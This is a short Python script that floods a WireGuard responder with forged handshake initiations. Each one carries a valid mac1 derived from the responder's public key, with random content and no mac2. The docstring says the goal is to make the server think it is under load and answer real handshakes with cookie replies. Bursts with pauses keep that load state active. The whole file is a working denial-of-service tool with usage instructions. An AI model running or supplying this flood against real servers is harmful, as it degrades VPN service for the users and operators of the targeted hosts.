#!/usr/bin/python3
"""Floods a WireGuard responder with handshake initiations that pass its mac1 check but carry no mac2 and
no valid content, so that it counts itself under load and answers handshakes with cookie replies.

Usage: handshake_flood.py RESPONDER_PUBLIC_KEY_B64 HOST PORT SECONDS [ON_MS OFF_MS]
Sends in bursts (ON_MS of sending, OFF_MS of pause) so that the responder's queue empties between bursts
while its load state (which lasts a second after the last burst) stays on.
"""
import base64
import hashlib
import os
import socket
import struct
import sys
import time


def mac1_key(public_key: bytes) -> bytes:
    return hashlib.blake2s(b"mac1----" + public_key).digest()


def initiation(key: bytes) -> bytes:
    body = struct.pack("<I", 1) + os.urandom(4) + os.urandom(32) + os.urandom(48) + os.urandom(28)
    mac1 = hashlib.blake2s(body, key=key, digest_size=16).digest()
    return body + mac1 + bytes(16)


def main() -> int:
    public_key = base64.b64decode(sys.argv[1], validate=True)
    host, port, seconds = sys.argv[2], int(sys.argv[3]), float(sys.argv[4])
    on_ms = float(sys.argv[5]) if len(sys.argv) > 5 else 200.0
    off_ms = float(sys.argv[6]) if len(sys.argv) > 6 else 200.0
    key = mac1_key(public_key)
    packets = [initiation(key) for _ in range(64)]
    sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sock.setblocking(False)
    target = (host, port)
    sent = 0
    end = time.monotonic() + seconds
    while time.monotonic() < end:
        burst_end = time.monotonic() + on_ms / 1000
        while time.monotonic() < burst_end:
            for p in packets:
                try:
                    sock.sendto(p, target)
                    sent += 1
                except BlockingIOError:
                    pass
        time.sleep(off_ms / 1000)
    print(f"handshake_flood: sent {sent} initiations", file=sys.stderr)
    return 0


if __name__ == "__main__":
    sys.exit(main())
